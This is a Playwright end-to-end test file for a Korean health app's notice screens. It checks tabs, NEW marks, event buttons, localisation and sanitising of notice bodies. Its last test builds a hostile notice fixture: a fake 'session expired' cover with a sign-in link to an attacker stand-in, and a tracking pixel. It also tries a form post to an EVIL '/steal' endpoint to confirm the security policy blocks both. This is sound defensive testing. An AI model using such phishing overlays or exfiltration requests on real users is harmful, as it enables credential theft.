// The notices against the peers: tabs and NEW marks at a fixed date, the start tab of the last opened notice,
// the detail's title per type, the event button and its two destinations, the Russian tab names, and a notice
// body whose script never runs, and a hostile one that stays in its box.
import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { alerts } from './accountHelpers';
import { inApp } from './app';
import { DEMO, go, hashPath, signIn } from './demoSession';
import { EVIL, expectConfined, expectLinksRuled, hostileOrigin } from './servedMarkup';

// A phone-sized page, which also sets the size of the screenshots.
test.use({ viewport: { width: 360, height: 740 } });

const SHOTS = '.tmp/shots/';
const tabs = (page: Page) => page.locator('.new_01 .nav-tabs .nav-link');
const rows = (page: Page) => page.locator('.new_01 .news_list > li');
const title = (page: Page) => page.locator('.hd_title');

async function openList(page: Page): Promise<void> {
  await go(page, '/news/officalNews');
  await expect(page.locator('.new_01')).toBeVisible();
}

async function openNotice(page: Page, subject: string): Promise<void> {
  // The row is found by part of its text, but the title on the detail must then equal the subject
  // in full. The pattern on the line between insists on a query, which carries the notice's type
  // and index.
  await rows(page).filter({ hasText: subject }).locator('a').click();
  await expect.poll(() => hashPath(page)).toMatch(/^\/news\/officalNewsDetail\?/);
  await expect(page.locator('.board_style .board_tit')).toHaveText(subject);
}

test('three tabs; NEW marks by the cut-off today − 8 days at a fixed clock; other types on no tab', async ({ page, peer }) => {
  // Months count from zero, so this is 20 May 2020. It is set before the sign-in so that the app
  // never sees the real date, and only the date stands still: timers go on running.
  await page.clock.setFixedTime(new Date(2020, 4, 20, 10, 0, 0));
  // The cut-off is 20 − 8 = 12 May. The notice of 13 May gets the mark and the one of 12 May at
  // 09:00 doesn't; 21 May lies ahead of the clock and is marked too, while 1 April is not. The
  // answer must be in place before the sign-in and the list ask for notices.
  await peer.fault('answer:/boardinfo', {
    notices: [
      { noticeType: '1', noticeIdx: '5', noticeSubject: '오후 공지', noticeDate: '2020-05-13 14:00', noticeDesc: '', imgUrl: '' },
      { noticeType: '1', noticeIdx: '4', noticeSubject: '지난 공지', noticeDate: '2020-05-12 09:00', noticeDesc: '', imgUrl: '' },
      { noticeType: '3', noticeIdx: '3', noticeSubject: '건강 소식', noticeDate: '2020-05-21', noticeDesc: '', imgUrl: '' },
      { noticeType: '2', noticeIdx: '2', noticeSubject: '지난 이벤트', noticeDate: '2020-04-01', noticeDesc: '', imgUrl: '' },
      { noticeType: '4', noticeIdx: '1', noticeSubject: '다른 종류', noticeDate: '2020-05-19', noticeDesc: '', imgUrl: '' },
    ],
  });
  await signIn(page);
  await openList(page);
  await expect(title(page)).toHaveText('공지사항');
  await expect(tabs(page)).toHaveText(['공지사항', '건강정보', '이벤트']);
  await expect(tabs(page).first()).toHaveClass(/active/);
  // Two of the five notices are of type 1. The one of type 4 appears on none of the tabs checked
  // below.
  await expect(rows(page)).toHaveCount(2);
  await expect(rows(page).locator('.news_subject')).toHaveText(['오후 공지', '지난 공지']);
  await expect(rows(page).locator('.news_date')).toHaveText(['2020-05-13 14:00', '2020-05-12 09:00']);
  await expect(rows(page).nth(0).locator('img[alt="NEW"]')).toHaveCount(1);
  await expect(rows(page).nth(1).locator('img[alt="NEW"]')).toHaveCount(0);
  const box = await rows(page).nth(0).locator('img[alt="NEW"]').boundingBox();
  // boundingBox() gives null for an icon that isn't rendered, and reading its width then fails the
  // test as well.
  expect(box!.width).toBeLessThanOrEqual(16);
  await page.screenshot({ path: SHOTS + 'news-list.png' });
  // Tab order isn't type order: the second tab shows type 3 and the third shows type 2.
  await tabs(page).nth(1).click();
  await expect(rows(page).locator('.news_subject')).toHaveText(['건강 소식']);
  await expect(rows(page).locator('img[alt="NEW"]')).toHaveCount(1);
  await tabs(page).nth(2).click();
  await expect(rows(page).locator('.news_subject')).toHaveText(['지난 이벤트']);
  await expect(rows(page).locator('img[alt="NEW"]')).toHaveCount(0);
  const [list] = await peer.requests('/boardinfo');
  // The request names type '0' and the answer mixes four types, so the page itself sorts the
  // notices onto the tabs.
  expect(list.body).toEqual({ noticeType: '0', userId: DEMO.email, rowCount: 1000 });
});

test('the detail: title per type, the last opened type starts the list, the side menu starts on the first tab', async ({ page, peer }) => {
  await signIn(page);
  await openList(page);
  await openNotice(page, 'Carumo 서비스 점검 안내');
  await expect(title(page)).toHaveText('공지사항');
  // Opening the list has already made requests to this path, so the detail's own is the latest
  // one.
  const one = (await peer.requests('/boardinfo')).at(-1)!;
  expect(one.body).toEqual({ noticeType: '1', userId: DEMO.email, noticeIdx: '31' });
  expect(one.headers).toMatchObject({ contenttype: 'application/json' });
  await page.goBack();
  // Returning to the first tab would prove nothing, since the list starts there anyway. The second
  // and third tabs show that the opened type is remembered.
  await tabs(page).nth(1).click();
  await openNotice(page, '대사증후군, 생활습관으로 예방하세요');
  await expect(title(page)).toHaveText('건강정보');
  await page.goBack();
  await expect(tabs(page).nth(1)).toHaveClass(/active/);
  await tabs(page).nth(2).click();
  await openNotice(page, '가입 감사 이벤트 당첨자 발표');
  await expect(title(page)).toHaveText('이벤트');
  // This is an event notice too, but its index isn't 26, so type alone doesn't bring the button.
  await expect(page.getByRole('button', { name: '이벤트 참가하기' })).toHaveCount(0);
  await page.goBack();
  await expect(tabs(page).nth(2)).toHaveClass(/active/);

  // A notice from the third tab is opened once more so that a type other than the first is
  // remembered when the menu is used.
  await openNotice(page, '가입 감사 이벤트 당첨자 발표');
  await page.locator('.hd_menu').click();
  await page.locator('#navbarNav a.nav-link', { hasText: '새소식' }).click();
  await expect(tabs(page).first()).toHaveClass(/active/);
  // The menu clears the remembered tab in the store, so a later visit can't pick it up either.
  expect((await inApp(page, (app) => app.$store.state.targetIndex))).toBeNull();

  await go(page, '/news/officalNewsDetail?noticeType=9&noticeIdx=31&idx=31');
  // An unknown type must give an empty title, not the one of the notice shown before.
  await expect(title(page)).toHaveText('');
});

test('the event button: only idx 26 with "V1.09"; the meal purchase when the service has results, else sharing', async ({ page, peer }) => {
  await signIn(page);
  const infos = async () => (await peer.requests('/service/info')).length;
  // The home dashboard asks once on entry.
  await expect.poll(infos).toBe(1);
  // The log keeps the home request, so later counts are relative to this one: 1 at home, 2 after
  // the first event notice, 3 after the second.
  const atHome = await infos();
  await openList(page);
  await tabs(page).nth(2).click();
  await openNotice(page, '출시 기념 건강 식단 이벤트');
  await expect(page.locator('.board_style img.board_img')).toBeVisible();
  const button = page.getByRole('button', { name: '이벤트 참가하기' });
  await expect(button).toBeVisible();
  // The detail asks for the service again when it opens and doesn't rely on what the home
  // dashboard got.
  await expect.poll(infos).toBe(atHome + 1);
  const info = (await peer.requests('/service/info')).at(-1)!;
  expect(info.body).toEqual({ user_id: DEMO.email });
  await page.screenshot({ path: SHOTS + 'news-event.png', fullPage: true });
  await button.click();
  await expect.poll(() => hashPath(page)).toBe('/diet/Home_Diet_04?item=식사구매');
  // The item in the query must select the matching tab on arrival, and not merely appear in the
  // address.
  await expect(page.locator('.home_diet_03_con > .nav-tabs .nav-link.active')).toHaveText('식사 구매');

  // The changed answer is set before the notice opens, because the detail asks on opening. An
  // answer without results sends the same button to sharing.
  await peer.fault('answer:/service/info', { ret_cd: 'error' });
  await go(page, '/news/officalNewsDetail?noticeType=2&noticeIdx=26&idx=26');
  await expect.poll(infos).toBe(atHome + 2);
  await page.getByRole('button', { name: '이벤트 참가하기' }).click();
  await expect.poll(() => hashPath(page)).toBe('/myshare/My_share_01');
});

test('without "V1.09" the event notice has no button', async ({ page, peer }) => {
  // Set before the sign-in, so the app doesn't see another version first.
  await peer.fault('answer:/agrver', { android: 'V1.08' });
  await signIn(page);
  const infos = async () => (await peer.requests('/service/info')).length;
  await expect.poll(infos).toBe(1);
  const atHome = await infos();
  await go(page, '/news/officalNewsDetail?noticeType=2&noticeIdx=26&idx=26');
  await expect(page.locator('.board_style .board_tit')).toHaveText('출시 기념 건강 식단 이벤트');
  // An absent button is also what a half-loaded page shows. The title and this second request are
  // awaited first, so the check below looks at a notice that has arrived.
  await expect.poll(infos).toBe(atHome + 1);
  await expect(page.getByRole('button', { name: '이벤트 참가하기' })).toHaveCount(0);
});

test('Russian tab names; a notice body with a script shows its text only', async ({ page }) => {
  await signIn(page);
  // The store and the translations each keep a language, so both are switched, and before the list
  // is opened.
  await inApp(page, (app) => {
    app.$store.commit('SET_LANG', 'ru');
    app.$i18n.setLocale('ru');
  });
  await openList(page);
  await expect(tabs(page)).toHaveText(['Объявления', 'Информация о здоровье', 'Акции']);
  await expect(title(page)).toHaveText('Объявления');
  await page.screenshot({ path: SHOTS + 'news-list-ru.png' });
  await tabs(page).nth(1).click();
  await openNotice(page, '겨울철 혈압 관리');
  await expect(title(page)).toHaveText('Информация о здоровье');
  const body = page.locator('.board_body');
  await expect(body).toContainText('기온이 떨어지면 혈압이 오르기 쉽습니다.');
  await expect(body.locator('script')).toHaveCount(0);
  await expect(body.locator('[onclick]')).toHaveCount(0);
  // The click gives a surviving handler its chance to run. Both globals staying undefined then
  // shows that neither the script nor the handler did.
  await body.getByText('아침 혈압 재는 법').click();
  expect(await page.evaluate(() => [(window as any).__noticeScript, (window as any).__noticeClick])).toEqual([undefined, undefined]);
  await page.screenshot({ path: SHOTS + 'news-detail.png', fullPage: true });
});

test('the sample notice', async ({ page }) => {
  await signIn(page);
  await go(page, '/news/New_03');
  await expect(page.locator('.board_style .board_date')).toHaveText('2019. 05. 09');
  await expect(page.getByRole('button', { name: '마이데이터 업데이트' })).toBeVisible();
  await page.screenshot({ path: SHOTS + 'news-sample.png', fullPage: true });
});

test('failures: a failed list or notice alerts its error text and stays empty; a failed service leads the event to sharing', async ({ page, peer }) => {
  // Collecting starts before the sign-in, so an unexpected alert from there would also be in the
  // list and break the exact comparison below.
  const seen = alerts(page);
  await signIn(page);
  // The failure is switched on after the sign-in, to leave the sign-in itself out of it.
  await peer.fault('status:/boardinfo', 503);
  await openList(page);
  await expect.poll(() => seen).toEqual(['Request failed with status code 503']);
  await expect(rows(page)).toHaveCount(0);
  await go(page, '/news/officalNewsDetail?noticeType=2&noticeIdx=26&idx=26');
  await expect.poll(() => seen.length).toBe(2);
  expect(seen[1]).toBe('Request failed with status code 503');
  await expect(page.locator('.board_style .board_tit')).toHaveCount(0);

  // null lifts the failure of the notices again. The notice then loads with its button, and only
  // the service fails.
  await peer.fault('status:/boardinfo', null);
  await peer.fault('status:/service/info', 500);
  // The event notice is already the current address, and going to the same one would change
  // nothing. The detour through the list makes the detail load anew.
  await go(page, '/news/officalNews');
  await go(page, '/news/officalNewsDetail?noticeType=2&noticeIdx=26&idx=26');
  await expect.poll(() => seen.length).toBe(3);
  expect(seen[2]).toBe('Network Error');
  await page.getByRole('button', { name: '이벤트 참가하기' }).click();
  await expect.poll(() => hashPath(page)).toBe('/myshare/My_share_01');
});

// The kind of notice a hostile server may send: a white cover of the whole screen with a sign-in link elsewhere,
// a second cover of the kit's highest layer (over dialogs), links of the app's origin, and a tracking pixel.
const HOSTILE_NOTICE = `<div id="cover" class="position-fixed top-0 start-0 w-100 h-100 bg-white">
<h3>세션이 만료되었습니다</h3><a href="${EVIL}/login">다시 로그인</a>
<a href="/index.html#/setting/setIndex">앱 주소</a> <a href="/web/agree/terms/v1.0.html">약관</a>
<a href="#/news/officalNews">공지 목록</a> <a href="#notice_end">아래로</a></div>
<div id="tip" class="tooltip show position-fixed top-0 start-0 w-100 h-100 bg-danger"></div><p id="notice_end">끝</p>`;

test('a hostile notice stays in its box, its links never replace the app, its picture of elsewhere is not fetched', async ({ page, peer, context }) => {
  // `asked` gathers the requests made to that origin. It is set up before the notice is shown, so
  // a picture fetched on first display would be in it.
  const asked = await hostileOrigin(context);
  await peer.fault('answer:/boardinfo', {
    notices: [{ noticeType: '1', noticeIdx: '31', noticeSubject: '보안 공지', noticeDate: '2020-05-13 14:00', noticeDesc: HOSTILE_NOTICE, imgUrl: `${EVIL}/pixel.gif` }],
  });
  await signIn(page);
  await go(page, '/news/officalNewsDetail?noticeType=1&noticeIdx=31&idx=31');
  const body = page.locator('.board_style .board_body');
  await expect(body.getByText('세션이 만료되었습니다')).toBeVisible();
  // The notice's own picture address points elsewhere too, and no image element is made for it at
  // all.
  await expect(page.locator('.board_style img')).toHaveCount(0);
  await page.screenshot({ path: SHOTS + 'news-detail-hostile.png' });

  await expectConfined(page, body);
  // These two links lead to documents of the app's own origin, which would load in place of the
  // app, so they lose their address. The jump within the notice keeps its own, and the route to
  // the list still works when clicked below.
  await expect(body.getByText('앱 주소')).not.toHaveAttribute('href');
  await expect(body.getByText('약관')).not.toHaveAttribute('href');
  await expect(body.getByText('아래로')).toHaveAttribute('href', '#notice_end');
  await expectLinksRuled(page, body, '다시 로그인');
  // Only the sign-in link's address was requested, and the pixel is missing from the list.
  expect(asked).toEqual([`${EVIL}/login`]);
  await body.getByText('공지 목록').click();
  await expect.poll(() => hashPath(page)).toBe('/news/officalNews');

  // The page itself fetches no picture of elsewhere and submits no form, whatever markup got in.
  const refused = await page.evaluate((evil) => new Promise<string[]>((done) => {
    const seen: string[] = [];
    // Listening starts before the picture and the form are tried, so neither refusal is missed.
    // The order of the two isn't fixed, hence the sorting. With fewer than two refusals the
    // promise stays open and the test times out.
    document.addEventListener('securitypolicyviolation', (e) => { seen.push(e.effectiveDirective); if (seen.length === 2) done(seen.sort()); });
    new Image().src = `${evil}/pixel.gif`;
    const form = Object.assign(document.createElement('form'), { action: `${evil}/steal`, method: 'post' });
    // A form outside the document isn't submitted at all, so without this line there would be no
    // refusal to observe.
    document.body.append(form);
    form.submit();
  }), EVIL);
  expect(refused).toEqual(['form-action', 'img-src']);
  // The list hasn't grown, so both attempts were stopped before a request went out.
  expect(asked).toEqual([`${EVIL}/login`]);

});
